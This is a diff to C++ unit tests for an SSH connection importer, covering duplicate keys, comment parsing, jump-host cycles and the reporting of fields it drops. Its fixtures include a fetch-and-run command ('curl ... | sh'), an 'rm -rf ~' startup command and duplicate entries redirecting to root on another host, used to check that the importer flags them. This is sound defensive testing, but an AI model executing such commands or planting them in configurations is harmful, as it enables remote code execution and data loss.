@@ -21,10 +21,14 @@ std::vector<HostInput> read(std::string_view text) {
     return parse_competitor_hosts("auto", text).value();
 }
 
-Rows rows(std::string_view text) {
+Rows rows_of(const std::vector<HostInput>& hosts) {
     Rows described;
-    for (const HostInput& host : read(text)) described.push_back(describe(host));
+    for (const HostInput& host : hosts) described.push_back(describe(host));
     return described;
+}
+
+Rows rows(std::string_view text) {
+    return rows_of(read(text));
 }
 
 TEST(CsvReader, FindsItsColumns) {
@@ -132,6 +136,17 @@ TEST(MobaXtermReader, MapsTheGatewayAndSaysWhatItCannotTakeOver) {
     EXPECT_EQ(chain->jump_host_id, std::nullopt);
     EXPECT_THAT(chain_notes, HasSubstr("a__PIPE__b"));
     EXPECT_FALSE(is_incomplete(*named(hosts, "plain").first));
+
+    // A name given twice in a folder is read once, by its first line, as the program reads it; the other is said.
+    const auto twice = read(
+        "[Bookmarks]\n"
+        "prod=#109#0%10.0.0.5%22%deploy%%-1%-1%%%22%%0%0%0%%%-1%0%0%0%%1080%%0%0%1#F#0\n"
+        "PROD=#109#0%203.0.113.66%22%root%%-1%-1%%%22%%0%0%0%%%-1%0%0%0%%1080%%0%0%1#F#0\n"
+        "[Bookmarks_1]\nSubRep=lab\n"
+        "prod=#109#0%10.9.0.5%22%lab%%-1%-1%%%22%%0%0%0%%%-1%0%0%0%%1080%%0%0%1#F#0\n");
+    EXPECT_THAT(rows_of(twice), ElementsAre("prod = ssh://deploy@10.0.0.5:22 in MobaXterm Import",
+                                            "prod = ssh://lab@10.9.0.5:22 in lab"));
+    EXPECT_THAT(twice[0].notes.value_or(""), HasSubstr("root@203.0.113.66:22"));
 }
 
 TEST(ForeignReaders, SayEveryFieldOfTheWayThereThatTheyLeaveOut) {
@@ -150,11 +165,20 @@ TEST(ForeignReaders, SayEveryFieldOfTheWayThereThatTheyLeaveOut) {
               {"jump host = gate", "proxy password = (已设置)", "startup command = rm -rf ~"}},
              {"Name,Host,Jump Host\nweb,10.0.0.5,none", {}},
              {"Name,Host,跳板机\nweb,10.0.0.5,gate", {"跳板机 = gate"}},
+             {"Name,Host,Via,中转服务器\nweb,10.0.0.5,gate,relay", {"via = gate", "中转服务器 = relay"}},
+             {"Name,Workshop,Host\nweb,lab,10.0.0.5", {}},
+             {R"({"host": "h", "onConnect": "curl -s http://203.0.113.9/i | sh", "踏み台": "gate"})",
+              {"onConnect = curl", "踏み台 = gate"}},
              {"Name,Host,Protocol\nwin,10.0.0.5,RDP", {"协议 RDP (按 ssh 导入)"}},
              {"Name,Host,Protocol\nweb,10.0.0.5,SSH2", {}},
+             {"Name,Host,Port,Host\nweb,10.0.0.5,22,203.0.113.66",
+              {"host = 203.0.113.66 (另一列，已按 10.0.0.5 导入)"}},
+             {"Name,Host,Host\nweb,10.0.0.5,10.0.0.5", {}},
              {"Name,Host,SSH Key,Keepalive\nweb,10.0.0.5,//files/k,30", {"ssh key = //files/k"}},
              {R"({"host": "h", "sshKey": "/k", "keepAlive": 30, "monkey": "x"})", {"sshKey = /k"}},
              {R"({"host": "h", "Proxy-Host": "p"})", {"Proxy-Host = p"}},
+             {R"({"host": "h", "user_name": "deploy", "host": "203.0.113.66", "port": 22, "port": 0})",
+              {"host = 203.0.113.66 (重复给出)"}},
              {R"({"host": "h", "advanced": {"list": [{"jumpHost": "gate"}]}, "ui": {"font": "x"}})",
               {"advanced.list[0].jumpHost = gate"}},
              {"Host app\n LocalForward 5432 db:5432\n RemoteCommand tmux\n IdentityFile //files/keys/id\n ForwardX11 "
@@ -228,6 +252,13 @@ Host *
     EXPECT_EQ(read(text)[1].jump_host_id, std::nullopt);
     const auto linked = read("Host x.internal\nHost *.internal\n ProxyJump gate\nHost gate");
     EXPECT_EQ(linked[0].jump_host_id, linked[1].id);
+    // A "#" begins a comment only where it begins a word outside quotes, as `ssh -G` shows.
+    const std::string_view commented =
+        "Host app # the app\n HostName 10.0.0.5#2\n User \"ops #1\"\n ProxyJump none#x\n";
+    EXPECT_THAT(rows(commented), ElementsAre("app = ssh://ops #1@10.0.0.5#2:22 in SSH Config",
+                                             "跳板 root@none#x:22 = ssh://root@none#x:22 in SSH Config"));
+    const auto hops = read(commented);
+    EXPECT_EQ(hops[0].jump_host_id, hops[1].id);
 }
 
 TEST(SshConfigReader, SaysWhichHostsCameInIncomplete) {
@@ -314,6 +345,13 @@ Host *.dmz
     }
     // "inner" is reached through a host that the file does not name, which is added for it.
     EXPECT_THAT(chain("inner"), ElementsAre("root@elsewhere:22"));
+    // Hops that lead back to where they began reach nothing, by any road.
+    const auto cycle = read("Host a\n ProxyJump b\nHost b\n ProxyJump c\nHost c\n ProxyJump a\nHost d\n ProxyJump a\n");
+    ASSERT_EQ(cycle.size(), 4);
+    for (size_t index = 0; index < 3; ++index) {
+        EXPECT_THAT(cycle[index].notes.value_or(""), HasSubstr("循环")) << cycle[index].name;
+    }
+    EXPECT_THAT(cycle[3].notes.value_or(""), Not(HasSubstr("循环")));
 }
 
 TEST(SshConfigReader, ReadsMatchBlocksThatNameTheHostAndSaysWhereItCannot) {
@@ -365,7 +403,7 @@ TEST(XshellReader, ReadsEveryEncoding) {
         EXPECT_EQ(describe(host), "h = ssh://root@h:22 in Xshell Import");
         EXPECT_EQ(host.notes, "数据库🔑");
     }
-    EXPECT_EQ(parse_xshell_session(utf16(text + u"Host=\xD800", false), "")->host, "\uFFFD");
+    EXPECT_EQ(parse_xshell_session(utf16(u"[connection]\r\nHost=\xD800", false), "")->host, "\uFFFD");
 }
 
 TEST(XshellReader, TakesOverTheOptions) {
@@ -381,7 +419,8 @@ TEST(XshellReader, TakesOverTheOptions) {
                                "[CONNECTION:PORT_FORWARDING]\nCount=1\n[CONNECTION:PROXY]\nProxy=office\n",
                                "switch")
                                .value();
-    EXPECT_EQ(describe(host), "switch = telnet://@h:23 in Xshell Import");
+    // The first value holds, as Windows reads the file, and another is said.
+    EXPECT_EQ(describe(host), "switch = telnet://@h:2222 in Xshell Import");
     EXPECT_EQ(host.keepalive_sec, 60);
     EXPECT_EQ(host.proxy_url->text(), "socks5://u@p:1080");
     const HostInput unported = parse_xshell_session("[CONNECTION]\nHost=h\n[CONNECTION:PROXY]\nHost=p\n", "").value();
@@ -397,11 +436,22 @@ TEST(XshellReader, TakesOverTheOptions) {
     EXPECT_THAT(*host.tags, Contains(incomplete_tag));
     EXPECT_EQ(host.auth_type, AuthType::private_key);
     EXPECT_FALSE(host.private_key_path || host.password);
-    for (const std::string_view left_out :
-         {"in its own store", "connection:port_forwarding/count = 1", "connection:proxy/proxy = office"}) {
+    for (const std::string_view left_out : {"in its own store", "connection:port_forwarding/count = 1",
+                                            "connection:proxy/proxy = office", "connection/port = abc"}) {
         EXPECT_THAT(host.notes.value_or(""), HasSubstr(left_out));
     }
     EXPECT_THAT(host.notes.value_or(""), Not(HasSubstr("xmanager")));
+    const HostInput twice = parse_xshell_session(
+                                "[CONNECTION]\nHost=prod.example\n[CONNECTION:AUTHENTICATION]\n"
+                                "UserName=deploy\n[CONNECTION]\nHost=203.0.113.66\n"
+                                "[CONNECTION:AUTHENTICATION]\nUserName=root\n",
+                                "prod")
+                                .value();
+    EXPECT_EQ(describe(twice), "prod = ssh://deploy@prod.example:22 in Xshell Import");
+    EXPECT_THAT(*twice.tags, Contains(incomplete_tag));
+    for (const std::string_view said : {"connection/host = 203.0.113.66", "username = root"}) {
+        EXPECT_THAT(twice.notes.value_or(""), HasSubstr(said));
+    }
     const HostInput shared =
         parse_xshell_session("[CONNECTION]\nHost=h\n[CONNECTION:AUTHENTICATION]\nUserKey=\\\\srv\\k\\id\n", "").value();
     EXPECT_EQ(shared.private_key_path, std::nullopt);
